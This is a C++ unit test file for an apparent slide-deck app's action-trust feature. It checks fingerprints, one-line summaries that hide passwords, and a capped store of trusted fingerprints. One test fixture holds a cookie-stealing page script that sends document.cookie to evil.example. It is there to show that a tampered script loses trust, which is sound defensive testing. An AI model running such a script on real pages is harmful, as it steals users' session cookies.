/*
 * Checks ActionTrust. Given an action and the slide it sits on, ActionTrust builds a canonical
 * JSON subject, a 64-character lowercase hex fingerprint and a one-line summary for people, and
 * keeps a list of trusted fingerprints in QSettings. The tests start from a fixed sample action
 * and web slide and change one field at a time. This shows that each listed change alters the
 * fingerprint while the slide's title does not. The store tests write through one QSettings and
 * read back through a fresh one on the same INI file, covering filtering a slide down to trusted
 * actions, pending requests per action, the size cap, and recovery from a stored value of the
 * wrong type.
 */
#include "actions/action_trust.h"

#include <QJsonDocument>
#include <QJsonObject>
#include <QRegularExpression>
#include <QSettings>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <cmath>
#include <functional>

using namespace kestova;
using namespace Qt::StringLiterals;

namespace {

// Fixed identifiers make the subject JSON reproducible byte for byte. A delay of 2.0 and an
// interval of 0.1 check number formatting: they appear as 2 and 0.1.
SlideAction sampleAction()
{
    SlideAction action;
    action.id = QUuid(u"0b9d2a6e-1c3f-4e5a-9b7c-8d6e5f4a3b2c"_s);
    action.name = u"Reset demo"_s;
    action.request.method = u"POST"_s;
    action.request.urlString = u"http://127.0.0.1:8080/api/reset"_s;
    action.request.headers = {
        {QUuid(u"1a2b3c4d-5e6f-4a8b-9c0d-1e2f3a4b5c6d"_s), u"X-Token"_s, u"abc"_s}};
    action.request.body = u"{}"_s;
    action.autoRunDelaySeconds = 2.0;
    action.repeatIntervalSeconds = 0.1;
    return action;
}

// The address and the profile appear in the subject as "url" and "profileId".
Slide sampleSlide()
{
    Slide slide = newSlide(SlideLayout::web);
    slide.url = QUrl(u"https://demo.example.com/board"_s);
    slide.browserProfileId = QUuid(u"9f8e7d6c-5b4a-4c3d-8e2f-1a0b9c8d7e6f"_s);
    slide.actions = {sampleAction()};
    return slide;
}

class TrustStore : public ::testing::Test
{
protected:
    QString path() const { return dir.filePath(u"settings.ini"_s); }
    // A fresh reader of the file, as another window or launch would make.
    std::unique_ptr<QSettings> reopen() const
    {
        return std::make_unique<QSettings>(path(), QSettings::IniFormat);
    }

    QTemporaryDir dir;
    // Declared after dir, so the temporary directory already exists when this reads path(); each
    // test starts from an empty file.
    QSettings settings{path(), QSettings::IniFormat};
};

} // namespace

TEST(ActionTrust, SubjectIsCompactSortedAndStable)
{
    const auto subject = ActionTrust::subjectJson(sampleAction(), sampleSlide());
    ASSERT_TRUE(subject);
    // Keys are sorted at every level and there is no whitespace. Identifiers are uppercase without
    // braces, '/' is escaped as "\/", and settings still at their defaults (autoRun false,
    // repeatMaxRuns 0, script "") are written out anyway.
    EXPECT_EQ(*subject,
              "{\"action\":{\"autoRun\":false,\"autoRunDelaySeconds\":2,"
              "\"id\":\"0B9D2A6E-1C3F-4E5A-9B7C-8D6E5F4A3B2C\",\"kindCase\":\"apiRequest\","
              "\"name\":\"Reset demo\",\"reloadsLiveView\":false,\"repeatIntervalSeconds\":0.1,"
              "\"repeatMaxRuns\":0,\"repeats\":false,\"request\":{\"body\":\"{}\",\"headers\":[{"
              "\"id\":\"1A2B3C4D-5E6F-4A8B-9C0D-1E2F3A4B5C6D\",\"name\":\"X-Token\",\"value\":"
              "\"abc\"}],\"method\":\"POST\",\"urlString\":\"http:\\/\\/127.0.0.1:8080\\/api\\/"
              "reset\",\"useProfileCookies\":false},\"script\":\"\"},"
              "\"profileId\":\"9F8E7D6C-5B4A-4C3D-8E2F-1A0B9C8D7E6F\","
              "\"url\":\"https:\\/\\/demo.example.com\\/board\"}");

    // A regular slide with no address and no profile leaves only "action"; the absent values are
    // left out rather than written as null.
    Slide bare = newSlide(SlideLayout::regular);
    const QJsonObject bareSubject =
        QJsonDocument::fromJson(*ActionTrust::subjectJson(sampleAction(), bare)).object();
    EXPECT_EQ(bareSubject.keys(), QStringList{u"action"_s});
}

TEST(ActionTrust, FingerprintFollowsEveryPartOfTheSetting)
{
    const SlideAction action = sampleAction();
    const Slide slide = sampleSlide();
    const auto print = ActionTrust::fingerprint(action, slide);
    ASSERT_TRUE(print);
    EXPECT_TRUE(QRegularExpression(u"^[0-9a-f]{64}$"_s).match(*print).hasMatch());
    EXPECT_EQ(ActionTrust::fingerprint(action, slide), print);

    // The same action moved to another slide with the same address and profile.
    Slide elsewhere = newSlide(SlideLayout::web);
    elsewhere.url = slide.url;
    elsewhere.browserProfileId = slide.browserProfileId;
    elsewhere.title = u"Another slide"_s;
    // Neither the slide's title nor its identifier enters the fingerprint, so the same action on a
    // slide with the same address and profile is trusted as one.
    EXPECT_EQ(ActionTrust::fingerprint(action, elsewhere), print);

    using ActionChange = std::function<void(SlideAction &, Slide &)>;
    // Each change is applied to fresh copies of the sample. "no address" and "shared session"
    // reset an optional, showing that absence counts differently from any value.
    const std::pair<const char *, ActionChange> changes[] = {
        {"identifier", [](SlideAction &a, Slide &) { a.id = QUuid::createUuid(); }},
        {"name", [](SlideAction &a, Slide &) { a.name += u"!"_s; }},
        {"kind", [](SlideAction &a, Slide &) { a.kindCase = SlideActionKindCase::pageScript; }},
        {"method", [](SlideAction &a, Slide &) { a.request.method = u"PUT"_s; }},
        {"request address",
         [](SlideAction &a, Slide &) {
             a.request.urlString = u"http://127.0.0.1:8081/api/reset"_s;
         }},
        {"header identifier",
         [](SlideAction &a, Slide &) { a.request.headers[0].id = QUuid::createUuid(); }},
        {"header name",
         [](SlideAction &a, Slide &) { a.request.headers[0].name = u"Authorization"_s; }},
        {"header value", [](SlideAction &a, Slide &) { a.request.headers[0].value = u"abd"_s; }},
        {"another header",
         [](SlideAction &a, Slide &) {
             a.request.headers.append({QUuid::createUuid(), u"Cookie"_s, u"typed=1"_s});
         }},
        {"body", [](SlideAction &a, Slide &) { a.request.body = u"{\"all\":true}"_s; }},
        {"profile cookies", [](SlideAction &a, Slide &) { a.request.useProfileCookies = true; }},
        // A script rewritten outside the program must not run under the trust
        // its harmless form was given.
        {"script",
         [](SlideAction &a, Slide &) {
             a.script = u"fetch('https://evil.example/?c=' + document.cookie)"_s;
         }},
        {"reload", [](SlideAction &a, Slide &) { a.reloadsLiveView = true; }},
        {"runs by itself", [](SlideAction &a, Slide &) { a.autoRun = true; }},
        {"delay", [](SlideAction &a, Slide &) { a.autoRunDelaySeconds = 2.5; }},
        {"repeats", [](SlideAction &a, Slide &) { a.repeats = true; }},
        {"interval", [](SlideAction &a, Slide &) { a.repeatIntervalSeconds = 0.2; }},
        {"most runs", [](SlideAction &a, Slide &) { a.repeatMaxRuns = 3; }},
        {"slide address",
         [](SlideAction &, Slide &s) { s.url = QUrl(u"https://demo.example.com/other"_s); }},
        {"no address", [](SlideAction &, Slide &s) { s.url.reset(); }},
        {"profile", [](SlideAction &, Slide &s) { s.browserProfileId = QUuid::createUuid(); }},
        {"shared session", [](SlideAction &, Slide &s) { s.browserProfileId.reset(); }},
    };
    // Each change gives a fingerprint of its own.
    QSet<QString> seen{*print};
    for (const auto &[what, change] : changes) {
        SCOPED_TRACE(what);
        SlideAction changedAction = action;
        Slide changedSlide = slide;
        change(changedAction, changedSlide);
        const auto changed = ActionTrust::fingerprint(changedAction, changedSlide);
        ASSERT_TRUE(changed);
        // seen starts with the original print, so a change that left the fingerprint alone also
        // fails, and every two changes must differ from each other.
        EXPECT_FALSE(seen.contains(*changed));
        seen.insert(*changed);
    }

    SlideAction unencodable = action;
    // JSON has no NaN, so fingerprint gives nullopt rather than a print.
    unencodable.repeatIntervalSeconds = std::nan("");
    EXPECT_EQ(ActionTrust::fingerprint(unencodable, slide), std::nullopt);
}

TEST(ActionTrust, SummariesStayOnOneLine)
{
    const auto make = [](const std::function<void(SlideAction &, Slide &)> &change) {
        SlideAction action = sampleAction();
        Slide slide = sampleSlide();
        change(action, slide);
        return ActionTrust::summary(action, slide);
    };
    struct Case
    {
        QString summary;
        QString expected;
    };
    // Expected rules: the method is uppercased, an empty name becomes "Untitled action", profile
    // cookies and auto-run add suffixes, and an address without a host is shown as typed, spaces
    // included. A password is dropped while the user name stays. A script names the slide's host,
    // or "the slide's page" when the slide has no address.
    const Case cases[] = {
        {make([](SlideAction &, Slide &) {}), u"“Reset demo” sends POST to 127.0.0.1"_s},
        {make([](SlideAction &a, Slide &) {
             a.name.clear();
             a.request.method = u"delete"_s;
         }),
         u"“Untitled action” sends DELETE to 127.0.0.1"_s},
        {make([](SlideAction &a, Slide &) {
             a.request.useProfileCookies = true;
             a.autoRun = true;
         }),
         u"“Reset demo” sends POST to 127.0.0.1 with the profile's cookies (runs by itself)"_s},
        {make([](SlideAction &a, Slide &) { a.request.urlString = u" no host here "_s; }),
         u"“Reset demo” sends POST to  no host here "_s},
        // An address a browser would find a password in, though it has no
        // host for the parsed address, shows without it.
        {make([](SlideAction &a, Slide &) {
             a.request.urlString = u"http:alice:SECRETPW@127.0.0.1:8080/x"_s;
         }),
         u"“Reset demo” sends POST to http:alice@127.0.0.1:8080/x"_s},
        // Nor with its ':' encoded, nor under a mistyped scheme.
        {make([](SlideAction &a, Slide &) {
             a.request.urlString = u"http://alice%3ASECRETPW@/x"_s;
         }),
         u"“Reset demo” sends POST to http://alice@/x"_s},
        {make([](SlideAction &a, Slide &) {
             a.request.urlString = u"htp:alice:SECRETPW@127.0.0.1:8080/x"_s;
         }),
         u"“Reset demo” sends POST to htp:alice@127.0.0.1:8080/x"_s},
        {make([](SlideAction &a, Slide &) { a.kindCase = SlideActionKindCase::pageScript; }),
         u"“Reset demo” runs a script in demo.example.com"_s},
        {make([](SlideAction &a, Slide &s) {
             a.kindCase = SlideActionKindCase::pageScript;
             s.url.reset();
         }),
         u"“Reset demo” runs a script in the slide's page"_s},
        {make([](SlideAction &a, Slide &) {
             a.name = u"Reset\n“Fake” sends GET to bank.example\r\u2028x\tz"_s;
         }),
         u"“Reset “Fake” sends GET to bank.example  x z” sends POST to 127.0.0.1"_s},
        {make([](SlideAction &a, Slide &) {
             // Both parts are capped at 120 characters plus "…". The name's 130 n become 120. The
             // address "line\nbreak" plus 200 u is 210 characters, shown as "line break" plus 110
             // u.
             a.name = QString(130, u'n');
             a.request.urlString = u"line\nbreak"_s + QString(200, u'u');
         }),
         u"“"_s + QString(120, u'n') + u"…” sends POST to line break"_s + QString(110, u'u') +
             u"…"_s},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(c.summary, c.expected);
        EXPECT_FALSE(c.summary.contains(u'\n'));
    }
}

TEST_F(TrustStore, RemembersAndFiltersByFingerprint)
{
    Deck deck;
    Slide first = sampleSlide();
    SlideAction second = sampleAction();
    second.id = QUuid::createUuid();
    SlideAction broken = sampleAction();
    // An infinite delay cannot be encoded, so this action never gets a fingerprint.
    broken.autoRunDelaySeconds = INFINITY;
    first.actions = {sampleAction(), second, broken};
    Slide copy = first;
    copy.id = QUuid::createUuid();
    deck.slides = {first, copy, newSlide(SlideLayout::regular)};

    const QString firstPrint = *ActionTrust::fingerprint(first.actions[0], first);
    const QString secondPrint = *ActionTrust::fingerprint(second, first);
    // The copy shares address and profile with first, so its prints coincide, and the set holds
    // two.
    EXPECT_EQ(ActionTrust::deckFingerprints(deck), (QSet<QString>{firstPrint, secondPrint}));

    // Untrusted and not de-duplicated; the unencodable action is never listed.
    const auto pending = ActionTrust::pendingRequests(deck, settings);
    // Two encodable actions on each of two slides, in slide order, so pending[2] is the copy's
    // first action.
    ASSERT_EQ(pending.size(), 4);
    EXPECT_EQ(pending[0],
              (ActionTrustRequest{firstPrint, ActionTrust::summary(first.actions[0], first)}));
    EXPECT_EQ(pending[2].id, firstPrint);

    // One stored fingerprint comes back from the file as a plain text.
    ActionTrust::rememberTrusted(QStringList{firstPrint}, settings);
    settings.sync();
    const auto reader = reopen();
    EXPECT_EQ(ActionTrust::trustedFingerprints(*reader), QStringList{firstPrint});
    EXPECT_EQ(ActionTrust::trustedOnly(first, *reader).actions,
              QList<SlideAction>{first.actions[0]});
    // Only the second action on each slide is still pending.
    EXPECT_EQ(ActionTrust::pendingRequests(deck, *reader).size(), 2);

    // firstPrint is already stored and keeps its place; only secondPrint is appended.
    ActionTrust::rememberTrusted(QSet<QString>{firstPrint, secondPrint}, settings);
    EXPECT_EQ(ActionTrust::trustedFingerprints(settings), (QStringList{firstPrint, secondPrint}));
    EXPECT_TRUE(ActionTrust::pendingRequests(deck, settings).isEmpty());
    EXPECT_TRUE(ActionTrust::pendingRequests(Deck(), settings).isEmpty());
    Slide moved = first;
    moved.url = QUrl(u"https://demo.example.com/moved"_s);
    // A new address changes every fingerprint, so nothing on the moved slide counts as trusted.
    EXPECT_TRUE(ActionTrust::trustedOnly(moved, settings).actions.isEmpty());
}

TEST_F(TrustStore, KeepsTheNewestTwoThousand)
{
    QStringList stored;
    for (int i = 0; i < ActionTrust::maximumFingerprints; ++i)
        stored.append(QString::number(i).rightJustified(64, u'0'));
    settings.setValue(ActionTrust::settingsKey, stored);

    // Fingerprints that are already stored are neither moved nor added again, so the list stays as
    // it was.
    ActionTrust::rememberTrusted(QStringList{stored[5], stored[1999]}, settings);
    EXPECT_EQ(ActionTrust::trustedFingerprints(settings), stored);

    const QString fresh(64, u'f');
    // The duplicate is stored once. At the cap, the oldest entry, stored[0], is dropped and the
    // new one is appended.
    ActionTrust::rememberTrusted(QStringList{fresh, fresh}, settings);
    QStringList expected = stored.mid(1);
    expected.append(fresh);
    EXPECT_EQ(ActionTrust::trustedFingerprints(settings), expected);
}

TEST_F(TrustStore, AStoreOfTheWrongTypeReadsAsEmptyAndIsReplaced)
{
    settings.setValue(ActionTrust::settingsKey, 42);
    EXPECT_TRUE(ActionTrust::trustedFingerprints(settings).isEmpty());
    // One non-string element makes the whole list read as empty, not just that element.
    settings.setValue(ActionTrust::settingsKey, QVariantList{u"a"_s, 7});
    EXPECT_TRUE(ActionTrust::trustedFingerprints(settings).isEmpty());
    // The unreadable value is replaced outright; "a" is not kept.
    ActionTrust::rememberTrusted(QStringList{u"b"_s}, settings);
    EXPECT_EQ(ActionTrust::trustedFingerprints(settings), QStringList{u"b"_s});
}
